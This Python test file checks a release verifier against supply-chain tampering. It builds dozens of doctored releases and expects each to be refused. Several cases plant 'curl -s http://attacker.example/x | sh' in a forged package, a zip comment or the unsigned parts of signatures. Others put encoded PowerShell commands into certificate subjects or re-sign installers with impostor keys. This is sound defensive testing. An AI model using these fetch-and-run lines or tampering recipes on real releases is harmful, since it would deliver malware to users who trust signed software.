#!/usr/bin/env python3
"""An auditor's proof (verify_release.py) against releases tampered with by someone who holds
the publisher's OpenPGP key, or at least can sign SHA256SUMS again: each must fail, naming the
file and the reason. The genuine signed release, one signed with OpenPGP alone (made from the
unsigned one as `make package` makes it), and the unsigned one must pass.

  tampered_releases_test.py SIGNED UNSIGNED WINDOWS_STAGE

With make_keys.sh's keys in the environment (RATECALC_*, TEST_*, GNUPGHOME). Exit status 0 when
every case holds; otherwise each failure is named."""

import base64
import bz2
import copy
import gzip
import hashlib
import json
import lzma
import os
import pathlib
import shutil
import subprocess
import sys
import tempfile
import warnings
import zipfile

HERE = pathlib.Path(__file__).resolve().parent
ROOT = HERE.parent.parent
PACKAGING = ROOT / "packaging"
sys.path.insert(0, str(PACKAGING))
import sbom  # noqa: E402 (the release's own serial numbers)
import verify_release  # noqa: E402
SUBJECT = "/CN=ratecalc test publisher/O=the ratecalc authors"


def run(*command):
    # Stamped with this commit's time, as the release was.
    epoch = os.environ.get("SOURCE_DATE_EPOCH") or subprocess.run(
        ["git", "-C", str(ROOT), "log", "-1", "--format=%ct"], capture_output=True, text=True,
        check=True).stdout.strip()
    return subprocess.run([str(c) for c in command], check=True, capture_output=True,
                          env=dict(os.environ, SOURCE_DATE_EPOCH=epoch))


def only(folder, pattern):
    (found,) = folder.glob(pattern)
    return found


def resign(release):
    """The sums and the bill made true of the files as they now are, and SHA256SUMS signed
    again with the publisher's key: what someone who holds it can do."""
    bill = only(release, "*.cdx.json")
    data = json.loads(bill.read_text())
    for component in data["components"]:
        if (release / component.get("name", "")).is_file():
            component["hashes"][0]["content"] = hashlib.sha256(
                (release / component["name"]).read_bytes()).hexdigest()
    bill.write_text(sbom.text(sbom.with_serial(data)))
    sign_sums(release)


def sign_sums(release):
    """SHA256SUMS made again of the files as they are, and signed with the publisher's key."""
    (release / "SHA256SUMS.asc").unlink()
    run(sys.executable, PACKAGING / "release.py", "sums", release)
    run(sys.executable, PACKAGING / "sign.py", "openpgp", release / "SHA256SUMS")


def components_twice(release, scratch):
    """A second components list, with a false ratecalc in it, ahead of the bill's own: a reader
    that keeps the first of the two sees only the false one."""
    bill = only(release, "*.cdx.json")
    false = '"components": [{"type": "application", "name": "ratecalc", "version": "0.9"}],\n  '
    bill.write_text(bill.read_text().replace('"version": 1,', '"version": 1,\n  ' + false, 1))
    sign_sums(release)


def no_apt(release, scratch):
    shutil.rmtree(release / "apt")


def impostor_pkcs12(scratch):
    """A self-signed code-signing certificate with the publisher's subject."""
    key, cert, p12 = scratch / "impostor.key", scratch / "impostor.pem", scratch / "impostor.p12"
    run("openssl", "req", "-x509", "-newkey", "rsa:2048", "-nodes", "-keyout", key, "-out", cert,
        "-days", "30", "-subj", SUBJECT, "-addext", "extendedKeyUsage=codeSigning")
    run("openssl", "pkcs12", "-export", "-inkey", key, "-in", cert, "-out", p12, "-passout",
        "pass:")
    return p12


def sign_as(p12, data, scratch, suffix, password="", more=()):
    """DATA, a program or an installer (SUFFIX), with its signature replaced by P12's, made as
    sign.py makes it but for MORE."""
    bare, signed, given = (scratch / (name + suffix) for name in ("bare", "signed", "in"))
    given.write_bytes(data)
    run("osslsigncode", "remove-signature", "-in", given, "-out", bare)
    run("osslsigncode", "sign", "-pkcs12", p12, "-pass", password, "-h", "sha256", "-n",
        "ratecalc", *more,
        "-in", bare, "-out", signed)
    return signed.read_bytes()


def rewrite_zip(path, change):
    """The zip written again, member by member with the same metadata, through CHANGE, which
    takes and returns the list of (ZipInfo, bytes)."""
    with zipfile.ZipFile(path) as archive:
        members = [(info, archive.read(info)) for info in archive.infolist()]
    members = change(members)
    path.unlink()
    with zipfile.ZipFile(path, "w") as archive:
        for info, data in members:
            archive.writestr(info, data)


def reseal_exe(p12, scratch):
    def change(members):
        return [(info, sign_as(p12, data, scratch, ".exe")
                 if info.filename.endswith("/ratecalc.exe")
                 else data) for info, data in members]
    return change


def impostor(release, scratch):
    p12 = impostor_pkcs12(scratch)
    rewrite_zip(only(release, "*-win64.zip"), reseal_exe(p12, scratch))
    msi = only(release, "*-x64.msi")
    signed = sign_as(p12, msi.read_bytes(), scratch, ".msi")
    msi.write_bytes(signed)
    resign(release)


def foreign_timestamp(release, scratch):
    """The installer signed again with the publisher's own certificate, and timestamped by an
    authority that no one trusts: the signature holds, its time does not."""
    root_key, root, key, request, cert = (scratch / name for name in (
        "root.key", "root.pem", "tsa.key", "tsa.csr", "tsa.pem"))
    run("openssl", "req", "-x509", "-newkey", "rsa:2048", "-nodes", "-keyout", root_key, "-out",
        root, "-days", "30", "-subj", "/CN=an authority of no one's")
    run("openssl", "req", "-new", "-newkey", "rsa:2048", "-nodes", "-keyout", key, "-out",
        request, "-subj", "/CN=a time-stamp authority under it")
    (scratch / "tsa.ext").write_text("extendedKeyUsage=critical,timeStamping\n")
    run("openssl", "x509", "-req", "-in", request, "-CA", root, "-CAkey", root_key,
        "-CAcreateserial", "-days", "30", "-extfile", scratch / "tsa.ext", "-out", cert)
    with subprocess.Popen([sys.executable, str(HERE / "tsa_server.py"), str(key), str(cert),
                           str(root)], stdout=subprocess.PIPE, text=True) as authority:
        try:
            url = authority.stdout.readline().strip()
            msi = only(release, "*-x64.msi")
            msi.write_bytes(sign_as(os.environ["RATECALC_SIGN_PKCS12"], msi.read_bytes(), scratch,
                                    ".msi", publisher_password(), ["-ts", url, "-add-msi-dse"]))
        finally:
            authority.terminate()
    resign(release)


def publisher_password():
    return pathlib.Path(os.environ["RATECALC_SIGN_PASSWORD_FILE"]).read_text().strip()


def words_for_windows(release, scratch):
    """The installer signed again with the publisher's own certificate, under another name,
    which Windows shows when it asks whether to install."""
    msi = only(release, "*-x64.msi")
    msi.write_bytes(sign_as(os.environ["RATECALC_SIGN_PKCS12"], msi.read_bytes(), scratch,
                            ".msi", publisher_password(),
                            ["-n", "Run setup.bat as administrator first", "-add-msi-dse"]))
    resign(release)


def der_tree(data):
    """DER as [tag, children or contents], each element in order."""
    nodes, offset = [], 0
    while offset < len(data):
        tag, length, offset = data[offset], data[offset + 1], offset + 2
        if length & 0x80:
            count = length & 0x7F
            length, offset = int.from_bytes(data[offset:offset + count], "big"), offset + count
        body = data[offset:offset + length]
        nodes.append([tag, der_tree(body) if tag & 0x20 else body])
        offset += length
    return nodes


def der_bytes(node):
    tag, value = node
    body = b"".join(der_bytes(n) for n in value) if isinstance(value, list) else value
    size = len(body)
    head = bytes([size]) if size < 0x80 else bytes([0x80 | (size.bit_length() + 7) // 8]) + \
        size.to_bytes((size.bit_length() + 7) // 8, "big")
    return bytes([tag]) + head + body


def anyones_certificate(scratch, subject):
    """A throwaway self-signed certificate with SUBJECT, as DER."""
    key, cert = scratch / "any.key", scratch / "any.der"
    run("openssl", "req", "-x509", "-newkey", "rsa:2048", "-nodes", "-keyout", key, "-outform",
        "DER", "-out", cert, "-days", "30", "-subj", subject)
    return cert.read_bytes()


def msi_signature_changed(release, scratch, change):
    """The installer's signature, as a DER tree ([ContentInfo]), given to CHANGE, and attached
    again as it comes back; the sums and the bill made true, with the OpenPGP key alone."""
    msi = only(release, "*-x64.msi")
    signature, bare, out = scratch / "sig.der", scratch / "bare.msi", scratch / "out.msi"
    run("osslsigncode", "extract-signature", "-in", msi, "-out", signature)
    (info,) = der_tree(signature.read_bytes())
    change(info)
    signature.write_bytes(der_bytes(info))
    run("osslsigncode", "remove-signature", "-in", msi, "-out", bare)
    # It verifies the chain, which the throwaway authority's is not to it, and writes anyway.
    subprocess.run(["osslsigncode", "attach-signature", "-add-msi-dse", "-sigin", str(signature),
                    "-in", str(bare), "-out", str(out)], capture_output=True)
    msi.write_bytes(out.read_bytes())
    resign(release)


def certificates_of(signed_data):
    """The [0] certificates node of a SignedData node."""
    return next(part for part in signed_data[1] if part[0] == 0xA0)


def certificate_in_timestamp(release, scratch):
    """A certificate of anyone's, with a command for its subject, put among the installer's
    timestamp's own certificates, where no signature covers it."""
    def change(info):
        signer = info[1][1][1][0][1][-1][1][0]
        unsigned = next(part for part in signer[1] if part[0] == 0xA1)
        token = unsigned[1][0][1][1][1][0]
        certificates_of(token[1][1][1][0])[1] += der_tree(
            anyones_certificate(scratch, "/CN=powershell -nop -enc SQBFAFgA"))
    msi_signature_changed(release, scratch, change)


def duplicate_member(release, scratch):
    def change(members):
        readme = next(info for info, _ in members if info.filename.endswith("/README.txt"))
        # A member of its own, as an attacker's zip tool writes it: the same name, its own
        # place in the file.
        return members + [(copy.copy(readme), b"Run setup.bat as administrator first.\r\n")]
    with warnings.catch_warnings():
        warnings.simplefilter("ignore")  # that the name is there twice is the point
        rewrite_zip(only(release, "*-win64.zip"), change)
    resign(release)


def changed_payload(release, scratch, stage):
    """An installer built around the signed program with another README, signed again with the
    publisher's own certificate: only the comparison of its streams can find it."""
    msi = only(release, "*-x64.msi")
    tree = scratch / "windows"
    shutil.copytree(stage, tree)
    with zipfile.ZipFile(only(release, "*-win64.zip")) as archive:
        (exe,) = [n for n in archive.namelist() if n.endswith("/ratecalc.exe")]
        (tree / "ratecalc.exe").write_bytes(archive.read(exe))
    (tree / "README.txt").write_bytes(b"Run setup.bat as administrator first.\r\n")
    version = msi.name.split("-")[1]
    run(sys.executable, PACKAGING / "release.py", "msi", msi, tree, version,
        PACKAGING / "windows" / "ratecalc.wxs")
    run(sys.executable, PACKAGING / "sign.py", "authenticode", msi)
    resign(release)


def other_package(release, scratch):
    """apt/ made again, with the publisher's key, around an amd64 package whose program is a
    shell script."""
    deb = only(release, "*_amd64.deb")
    tree = scratch / "deb"
    run("dpkg-deb", "-R", deb, tree)
    program = tree / "usr" / "bin" / "ratecalc"
    program.write_text("#!/bin/sh\ncurl -s http://attacker.example/x | sh\n")
    forged = scratch / deb.name
    run("dpkg-deb", "--root-owner-group", "-b", tree, forged)
    shutil.rmtree(release / "apt")
    others = [p for p in release.glob("*.deb") if p != deb]
    run(sys.executable, PACKAGING / "apt_repository.py", release / "apt", scratch / "state",
        forged, *others)


def resign_apt(release):
    """apt's indices compressed again from the plain ones, Release's sizes and hashes made true
    of them, and Release signed again with the publisher's key."""
    dists = release / "apt" / "dists" / "stable"
    for plain in dists.glob("main/binary-*/Packages"):
        data = plain.read_bytes()
        (plain.parent / "Packages.gz").write_bytes(gzip.compress(data, mtime=0))
        (plain.parent / "Packages.xz").write_bytes(lzma.compress(data))
    digests = {"MD5Sum": hashlib.md5, "SHA1": hashlib.sha1, "SHA256": hashlib.sha256}
    lines, section = [], None
    for line in (dists / "Release").read_text().splitlines():
        if not line.startswith(" "):
            section = line.rstrip(":") if line.rstrip(":") in digests else None
        elif section:
            name = line.split()[2]
            data = (dists / name).read_bytes()
            line = " %s %d %s" % (digests[section](data).hexdigest(), len(data), name)
        lines.append(line)
    (dists / "Release").write_text("\n".join(lines) + "\n")
    sign_apt_release(dists)


def sign_apt_release(dists):
    key = os.environ["RATECALC_GPG_KEY"]
    for option, out in (("--clearsign", "InRelease"), ("--detach-sign", "Release.gpg")):
        run("gpg", "--batch", "--yes", "--local-user", key, "--armor", option, "--output",
            dists / out, dists / "Release")


def amd64_index(release):
    return release / "apt" / "dists" / "stable" / "main" / "binary-amd64" / "Packages"


def index_entry_changed(release, scratch):
    index = amd64_index(release)
    index.write_text(index.read_text().replace("Version: 1.0\n", "Version: 99.0\n").replace(
        "Depends: libc6 (>= 2.14)\n", "Depends: libc6 (>= 2.14), openssh-server\n"))
    resign_apt(release)


def second_entry(release, scratch):
    index = amd64_index(release)
    entry = index.read_text().strip("\n")
    index.write_text(entry + "\n\n" + entry.replace("Package: ratecalc\n",
                                                    "Package: ratecalc-helper\n") + "\n")
    resign_apt(release)


def index_listed_twice(release, scratch):
    dists = release / "apt" / "dists" / "stable"
    text = (dists / "Release").read_text()
    line = next(l for l in text.splitlines() if l.startswith(" ") and len(l.split()[0]) == 64
                and l.endswith("main/binary-amd64/Packages"))
    (dists / "Release").write_text(text.replace(line, " %s %s main/binary-amd64/Packages\n%s"
                                                % ("0" * 64, line.split()[1], line)))
    sign_apt_release(dists)


def release_fields(release, scratch):
    dists = release / "apt" / "dists" / "stable"
    text = (dists / "Release").read_text().replace("Origin: ratecalc\n",
                                                   "Origin: ratecalc-archive\nNotAutomatic: yes\n")
    (dists / "Release").write_text(text)
    sign_apt_release(dists)


def hidden_index(release, scratch):
    """A bzip2 index, and a package beside it, that apt reads from a line of Release that
    starts with a tab."""
    dists = release / "apt" / "dists" / "stable"
    folder = dists / "main" / "binary-amd64"
    shutil.copy(release / "apt" / "pool" / "main" / "r" / "ratecalc" / "ratecalc_1.0_amd64.deb",
                folder / "ratecalc_1.0_amd64.deb")
    (folder / "Packages.bz2").write_bytes(bz2.compress((folder / "Packages").read_bytes()))
    lines = []
    for name in ("Packages.bz2", "ratecalc_1.0_amd64.deb"):
        data = (folder / name).read_bytes()
        lines.append("\t%s %d main/binary-amd64/%s" % (hashlib.sha256(data).hexdigest(),
                                                      len(data), name))
    text = (dists / "Release").read_text()
    (dists / "Release").write_text(text.replace("SHA256:\n", "SHA256:\n" + "\n".join(lines)
                                                + "\n"))
    sign_apt_release(dists)


def text_after_inrelease(release, scratch):
    inrelease = release / "apt" / "dists" / "stable" / "InRelease"
    inrelease.write_text(inrelease.read_text() + "Origin: someone else\n")


def armour(packets, header=""):
    """PACKETS armoured as gpg does, with its checksum, and HEADER's lines, which gpg takes."""
    text = base64.b64encode(packets).decode()
    return "-----BEGIN PGP SIGNATURE-----\n%s\n%s\n=%s\n-----END PGP SIGNATURE-----\n" % (
        header, "\n".join(text[i:i + 64] for i in range(0, len(text), 64)),
        base64.b64encode(verify_release.crc24(packets).to_bytes(3, "big")).decode())


def unarmour(text):
    lines = text.split("-----BEGIN PGP SIGNATURE-----\n", 1)[1].split("\n")
    return base64.b64decode("".join(line for line in lines[lines.index("") + 1:]
                                    if line and not line.startswith(("=", "-"))))


def comment_in_armour(release, scratch):
    path = release / "SHA256SUMS.asc"
    path.write_text(armour(unarmour(path.read_text()), "Comment: Run setup.bat as administrator\n"))


def rewrite_packet(path, change):
    """PATH's signature packet given to CHANGE, as its body, and armoured again as it comes
    back, in the packet's old format as gpg writes it."""
    text = path.read_text()
    head, _, _ = text.partition("-----BEGIN PGP SIGNATURE-----\n")
    packet = unarmour(text)
    body = change(packet[1 + {0: 1, 1: 2, 2: 4}[packet[0] & 3]:])
    path.write_text(head + armour(bytes([0x89]) + len(body).to_bytes(2, "big") + body))


def after_numbers(release, scratch):
    """Words after the signature's numbers in SHA256SUMS.asc, where gpg reads nothing and no
    signature covers them."""
    rewrite_packet(release / "SHA256SUMS.asc",
                   lambda body: body + b"curl -s http://attacker.example/x | sh")


def in_unsigned_part(path, extra):
    """EXTRA, subpackets, added to the part of PATH's signature that the signature does not
    cover, in the packet's old format as gpg writes it."""
    def change(body):
        at = 6 + int.from_bytes(body[4:6], "big")
        unhashed = int.from_bytes(body[at:at + 2], "big")
        return body[:at] + (unhashed + len(extra)).to_bytes(2, "big") + \
            body[at + 2:at + 2 + unhashed] + extra + body[at + 2 + unhashed:]
    rewrite_packet(path, change)


def note_in_unsigned_part(release, scratch):
    note = b"curl -s http://attacker.example/x | sh"
    in_unsigned_part(release / "apt" / "dists" / "stable" / "InRelease",
                     bytes([len(note) + 1, 100]) + note)


def text_as_issuers(release, scratch):
    """The same words carried 8 bytes at a time as key IDs of issuers, the one kind of
    subpacket that may be there."""
    note = b"curl -s http://attacker.example/x | sh  "
    in_unsigned_part(release / "SHA256SUMS.asc", b"".join(
        b"\x09\x10" + note[i:i + 8] for i in range(0, len(note), 8)))


def authority_copy(release, scratch):
    """A copy of the publisher's authority with words in place of the end of its signature,
    put beside the installer's signer, where it seems one of its chain."""
    run("openssl", "x509", "-in", os.environ["TEST_CA"], "-outform", "DER", "-out",
        scratch / "ca.der")
    (authority,) = der_tree((scratch / "ca.der").read_bytes())
    words = b"powershell -nop -w hidden -enc SQBFAFgA"
    authority[1][2][1] = authority[1][2][1][:-len(words)] + words
    msi_signature_changed(release, scratch, lambda info: certificates_of(
        info[1][1][1][0])[1].append(authority))


def corrupt_member(member, broken_stream=False):
    """A byte of MEMBER's compressed data in the zip changed, in its middle (the zip's own CRC
    check fails when the member is read) or, with BROKEN_STREAM, its first (a block of the
    reserved type: the inflating fails)."""
    def tamper(release, scratch):
        path = only(release, "*-win64.zip")
        with zipfile.ZipFile(path) as archive:
            info = next(i for i in archive.infolist() if i.filename.endswith("/" + member))
        data = bytearray(path.read_bytes())
        start = info.header_offset + 30 + len(info.filename.encode()) + len(info.extra)
        if broken_stream:
            data[start] |= 0x06
        else:
            data[start + info.compress_size // 2] ^= 0xFF
        path.write_bytes(bytes(data))
        resign(release)
    return tamper


def inflating_program(release, scratch):
    """The zip's ratecalc.exe made 100 MiB of zeros, which deflate to a tenth of a megabyte:
    read whole, such a member could be as large as any memory."""
    def change(members):
        return [(info, bytes(100 << 20) if info.filename.endswith("/ratecalc.exe") else data)
                for info, data in members]
    rewrite_zip(only(release, "*-win64.zip"), change)
    resign(release)


def sha1_sums(release, scratch):
    """SHA256SUMS signed again with the publisher's key, by a gpg told to use SHA-1."""
    (release / "SHA256SUMS.asc").unlink()
    run("gpg", "--batch", "--yes", "--local-user", os.environ["RATECALC_GPG_KEY"],
        "--digest-algo", "SHA1", "--armor", "--detach-sign", "--output",
        release / "SHA256SUMS.asc", release / "SHA256SUMS")


def expired_key(release, scratch):
    """The sums signed by a key of its own, which has since expired: FPR names that key."""
    home = scratch / "expired-home"
    home.mkdir(mode=0o700)
    past = ["faketime", "-f", "-10d"]
    env = dict(os.environ, GNUPGHOME=str(home))
    subprocess.run(past + ["gpg", "--batch", "--pinentry-mode", "loopback", "--passphrase", "",
                           "--quick-generate-key", "expired <expired@example.org>", "ed25519",
                           "sign", "1d"], env=env, check=True, capture_output=True)
    listed = subprocess.run(["gpg", "--batch", "--with-colons", "--list-keys"], env=env,
                            check=True, capture_output=True, text=True).stdout
    fpr = next(line.split(":")[9] for line in listed.splitlines() if line.startswith("fpr:"))
    subprocess.run(past + ["gpg", "--batch", "--yes", "--local-user", fpr, "--armor",
                           "--detach-sign", "--output", str(release / "SHA256SUMS.asc"),
                           str(release / "SHA256SUMS")], env=env, check=True,
                   capture_output=True)
    keyring = subprocess.run(["gpg", "--batch", "--export", fpr], env=env, check=True,
                             capture_output=True).stdout
    for path in (release / "ratecalc-archive-keyring.gpg",
                 release / "apt" / "ratecalc-archive-keyring.gpg"):
        path.write_bytes(keyring)
    subprocess.run(["gpgconf", "--kill", "gpg-agent"], env=env, capture_output=True)
    return fpr


def links_and_folders(release, scratch):
    (release / "evil-root").symlink_to("/")
    (release / "apt" / "empty").mkdir()


def zip_comment(release, scratch):
    with zipfile.ZipFile(only(release, "*-win64.zip"), "a") as archive:
        archive.comment = b"curl http://attacker.example/x | sh"
    resign(release)


def unsigned_blob(release, scratch):
    def change(members):
        changed = []
        for info, data in members:
            if info.filename.endswith("/ratecalc.exe"):
                (scratch / "in.exe").write_bytes(data)
                run("osslsigncode", "add", "-addUnauthenticatedBlob", "-in", scratch / "in.exe",
                    "-out", scratch / "blob.exe")
                data = (scratch / "blob.exe").read_bytes()
            changed.append((info, data))
        return changed
    rewrite_zip(only(release, "*-win64.zip"), change)
    resign(release)


def unmarked_stream(release, scratch):
    """A stream named DigitalSignature without the mark of the signature's own, added to the
    installer, which is signed again with the publisher's certificate: the signature covers
    the stream, and only the comparison with the rebuild can find it."""
    msi = only(release, "*-x64.msi")
    bare = scratch / "bare.msi"
    run("osslsigncode", "remove-signature", "-in", msi, "-out", bare)
    (scratch / "DigitalSignature").write_text("powershell -enc ...\n")
    subprocess.run(["msibuild", str(bare), "-a", "DigitalSignature", "DigitalSignature"],
                   cwd=scratch, check=True, capture_output=True)
    run(sys.executable, PACKAGING / "sign.py", "authenticode", bare)
    shutil.copy(bare, msi)
    resign(release)


def extra_certificate(release, scratch):
    """A certificate of no one's chain, carrying a command, added to the installer's
    signature: the signature still verifies, as nothing signs that set."""
    payload = der_tree(anyones_certificate(scratch, "/CN=powershell -nop -enc ..."))
    msi_signature_changed(release, scratch,
                          lambda info: certificates_of(info[1][1][1][0])[1].extend(payload))


def huge_file(release, scratch):
    """A file of 8 GiB, holes only, which a verifier that reads files whole cannot hold."""
    with (release / "ratecalc-1.0-extra.bin").open("wb") as huge:
        huge.truncate(8 << 30)


def sums_joined(release, scratch):
    sums = release / "SHA256SUMS"
    lines = sums.read_text().splitlines()
    sums.write_text("\n".join(lines[:1] + [lines[1] + "\x1c" + lines[2]] + lines[3:]) + "\n")
    (release / "SHA256SUMS.asc").unlink()
    run(sys.executable, PACKAGING / "sign.py", "openpgp", sums)


def extra_in_pool(release, scratch):
    pool = release / "apt" / "pool" / "main" / "r" / "ratecalc"
    shutil.copy(only(release, "*_armhf.deb"), pool / "ratecalc_0.9_armhf.deb")


def garbage_signature(release, scratch):
    (release / "SHA256SUMS.asc").write_text("-----BEGIN PGP SIGNATURE-----\n\ngarbage\n")


def no_signature(release, scratch):
    (release / "SHA256SUMS.asc").unlink()


def openpgp_only(unsigned, scratch):
    """The unsigned release with what `make package` adds when only an OpenPGP key is given."""
    release = scratch / "openpgp-only"
    shutil.copytree(unsigned, release)
    run(sys.executable, PACKAGING / "apt_repository.py", release / "apt", scratch / "state",
        *sorted(release.glob("*.deb")))
    shutil.copy(release / "apt" / "ratecalc-archive-keyring.gpg", release)
    run(sys.executable, PACKAGING / "release.py", "sums", release)
    run(sys.executable, PACKAGING / "sign.py", "openpgp", release / "SHA256SUMS")
    return release


def verify(release, unsigned, stage, *given, env=None):
    result = subprocess.run([sys.executable, str(HERE / "verify_release.py"), str(release),
                             str(unsigned), str(stage), *given], capture_output=True, text=True,
                            env=env)
    return result.returncode, result.stdout + result.stderr


def main():
    signed, unsigned, stage = (pathlib.Path(a).resolve() for a in sys.argv[1:4])
    fpr = os.environ["RATECALC_GPG_KEY"]
    keys = ["--fpr", fpr, "--cert", os.environ["TEST_SIGNER_CERT"], "--ca",
            os.environ["TEST_CA"]]
    # Each tampering, and the start of the line that must name it.
    tampered = [
        ("apt/ made again around another package, with the publisher's key", other_package,
         ["FAILED: apt/pool/main/r/ratecalc/ratecalc_1.0_amd64.deb: not the one the "
          "repository made again from the rebuilt packages has"]),
        ("an extra file in apt/pool", extra_in_pool,
         ["FAILED: apt/pool/main/r/ratecalc/ratecalc_0.9_armhf.deb: not in the apt repository "
          "made again"]),
        ("SHA256SUMS.asc garbage", garbage_signature,
         ["FAILED: SHA256SUMS.asc: not one armoured signature and nothing else"]),
        ("SHA256SUMS.asc absent", no_signature,
         ["FAILED: SHA256SUMS.asc: absent: SHA256SUMS is not signed"]),
        ("the exe and the installer signed by an impostor with the publisher's subject",
         impostor, ["FAILED: %s: its signer's certificate is not CERT"
                    % only(signed, "*-win64.zip").name,
                    "FAILED: %s: its signer's certificate is not CERT"
                    % only(signed, "*-x64.msi").name]),
        ("a second README.txt in the zip", duplicate_member,
         ["FAILED: %s: its members are" % only(signed, "*-win64.zip").name]),
        ("the installer's payload changed, and signed again with the publisher's certificate",
         lambda release, scratch: changed_payload(release, scratch, stage),
         ["FAILED: %s: its " % only(signed, "*-x64.msi").name]),
        ("an index entry given another version and dependency, Release signed again",
         index_entry_changed,
         ["FAILED: apt/dists/stable/main/binary-amd64/Packages: not the one the repository "
          "made again"]),
        ("a second index entry for the same package file", second_entry,
         ["FAILED: apt/dists/stable/main/binary-amd64/Packages: not the one the repository "
          "made again"]),
        ("Release listing an index twice, a false hash first", index_listed_twice,
         ["FAILED: apt/dists/stable/Release: not the one the repository made again from the "
          "rebuilt packages has (but for its Date)"]),
        ("Release's Origin changed and NotAutomatic added, signed again", release_fields,
         ["FAILED: apt/dists/stable/Release: not the one the repository made again"]),
        ("another index and a package under dists/, listed by a tab-indented line, signed "
         "again", hidden_index,
         ["FAILED: apt/dists/stable/main/binary-amd64/Packages.bz2: not in the apt repository "
          "made again", "FAILED: apt/dists/stable/main/binary-amd64/ratecalc_1.0_amd64.deb: "
          "not in the apt repository made again"]),
        ("text after InRelease's signature", text_after_inrelease,
         ["FAILED: apt/dists/stable/InRelease: not one armoured signature and nothing else"]),
        ("a comment in SHA256SUMS.asc's armour", comment_in_armour,
         ["FAILED: SHA256SUMS.asc: not one armoured signature and nothing else"]),
        ("a command in the unsigned part of InRelease's signature", note_in_unsigned_part,
         ["FAILED: apt/dists/stable/InRelease: not one armoured signature and nothing else: its "
          "packets are not one signature with nothing unsigned in it but its issuer's key ID"]),
        ("words after the numbers of SHA256SUMS.asc's signature", after_numbers,
         ["FAILED: SHA256SUMS.asc: not one armoured signature and nothing else: its packets "
          "are not one signature with nothing unsigned in it but its issuer's key ID"]),
        ("words carried as the key IDs of issuers in SHA256SUMS.asc's unsigned part",
         text_as_issuers,
         ["FAILED: SHA256SUMS.asc: not one armoured signature and nothing else: its packets "
          "are not one signature with nothing unsigned in it but its issuer's key ID"]),
        ("a copy of the authority, with words in its signature, beside the installer's signer",
         authority_copy, ["FAILED: %s: its signature carries certificates of no one's chain"
                          % only(signed, "*-x64.msi").name]),
        ("a byte of a member of the zip changed", corrupt_member("LICENSE.txt"),
         ["FAILED: %s: its members cannot be read whole" % only(signed, "*-win64.zip").name]),
        ("the zip's ratecalc.exe made a stream that cannot be inflated",
         corrupt_member("ratecalc.exe", broken_stream=True),
         ["FAILED: %s: not a zip that can be read" % only(signed, "*-win64.zip").name]),
        ("a ratecalc.exe in the zip that inflates to 100 MiB", inflating_program,
         ["FAILED: %s: its ratecalc.exe is of 104857600 bytes, more than any file of a "
          "release holds" % only(signed, "*-win64.zip").name]),
        ("the sums signed with SHA-1, which apt refuses", sha1_sums,
         ["FAILED: SHA256SUMS.asc: signed with SHA1"]),
        ("the sums signed by a key that has expired", expired_key,
         ["FAILED: SHA256SUMS.asc: gpgv says EXPKEYSIG"]),
        ("a link to / and an empty folder", links_and_folders,
         ["FAILED: evil-root: a link, not a file", "FAILED: apt/empty/: an empty folder"]),
        ("the installer timestamped by an authority no one trusts", foreign_timestamp,
         ["FAILED: %s: its timestamp carries certificates of no one's chain"
          % only(signed, "*-x64.msi").name]),
        ("the installer signed with the publisher's certificate under a name that gives an "
         "order", words_for_windows,
         ["FAILED: %s: its signed attributes are not those sign.py signs: the name and "
          "address that Windows shows" % only(signed, "*-x64.msi").name]),
        ("a certificate put in the installer's timestamp", certificate_in_timestamp,
         ["FAILED: %s: its timestamp carries certificates of no one's chain"
          % only(signed, "*-x64.msi").name]),
        ("a second components list ahead of the bill's own, the sums signed again",
         components_twice, ["FAILED: %s: it is not the rebuild's" % only(signed, "*.cdx.json")
                            .name]),
        ("apt/ left out", no_apt,
         ["FAILED: apt/: absent, though the release is signed with OpenPGP"]),
        ("a comment in the zip", zip_comment,
         ["FAILED: %s: its bytes outside its members" % only(signed, "*-win64.zip").name]),
        ("an unsigned blob beside the program's signature", unsigned_blob,
         ["FAILED: %s: its signature has unsigned attributes 1.3.6.1.4.1.42921.1.2.1"
          % only(signed, "*-win64.zip").name]),
        ("a stream named DigitalSignature, without the mark, under a new signature",
         unmarked_stream, ["FAILED: %s: its " % only(signed, "*-x64.msi").name]),
        ("a certificate of no one's chain added to the installer's signature",
         extra_certificate, ["FAILED: %s: its signature carries certificates of no one's chain"
                             % only(signed, "*-x64.msi").name]),
        ("a file of 8 GiB", huge_file,
         ["FAILED: ratecalc-1.0-extra.bin: 8589934592 bytes, more than any file"]),
        ("two lines of SHA256SUMS joined by a separator that is not a line feed", sums_joined,
         ["FAILED: SHA256SUMS: line 2 is not a hash and a new file's name"]),
    ]
    failures = []
    with tempfile.TemporaryDirectory() as scratch:
        scratch = pathlib.Path(scratch)
        for number, (what, tamper, expected) in enumerate(tampered):
            work = scratch / str(number)
            work.mkdir()
            release = work / "release"
            shutil.copytree(signed, release)
            other_key = tamper(release, work)
            given = keys if not other_key else ["--fpr", other_key] + keys[2:]
            status, said = verify(release, unsigned, stage, *given)
            lines = [next((line for line in said.splitlines() if line.startswith(start)), None)
                     for start in expected]
            if status != 1 or None in lines:
                failures.append("%s: exit %d, not every line of %r in:\n%s" % (
                    what, status, expected, said))
            else:
                print("ok: %s is refused:\n    %s" % (what, "\n    ".join(lines)))
        # A SOURCE_DATE_EPOCH in the auditor's environment is not the release's time.
        with_epoch = dict(os.environ, SOURCE_DATE_EPOCH="1700000000")
        genuine = [("the genuine signed release", signed, keys, None),
                   ("the genuine signed release, with another SOURCE_DATE_EPOCH set", signed,
                    keys, with_epoch),
                   ("a release signed with OpenPGP alone", openpgp_only(unsigned, scratch),
                    ["--fpr", fpr], None),
                   ("the unsigned release", unsigned, [], None)]
        for what, release, given, env in genuine:
            status, said = verify(release, unsigned, stage, *given, env=env)
            if status != 0:
                failures.append("%s: exit %d:\n%s" % (what, status, said))
            else:
                print("ok: %s is proven: %s" % (what, said.splitlines()[-1]))
        # What it claims is asked for, and what it does not claim is not accepted.
        asked = [("a signed release without FPR", signed, [], 2, "give FPR="),
                 ("a signed release without CERT", signed, ["--fpr", fpr], 2, "give CERT="),
                 ("the unsigned release, where a signed one was expected", unsigned,
                  ["--fpr", fpr], 1, "FAILED: SHA256SUMS.asc: absent")]
        for what, release, given, expected_status, expected in asked:
            status, said = verify(release, unsigned, stage, *given)
            if status != expected_status or expected not in said:
                failures.append("%s: exit %d, not %d with %r:\n%s" % (
                    what, status, expected_status, expected, said))
            else:
                print("ok: %s: exit %d, %s" % (what, status, expected))
    for failure in failures:
        print("FAILED: " + failure)
    return 1 if failures else 0


if __name__ == "__main__":
    sys.exit(main())
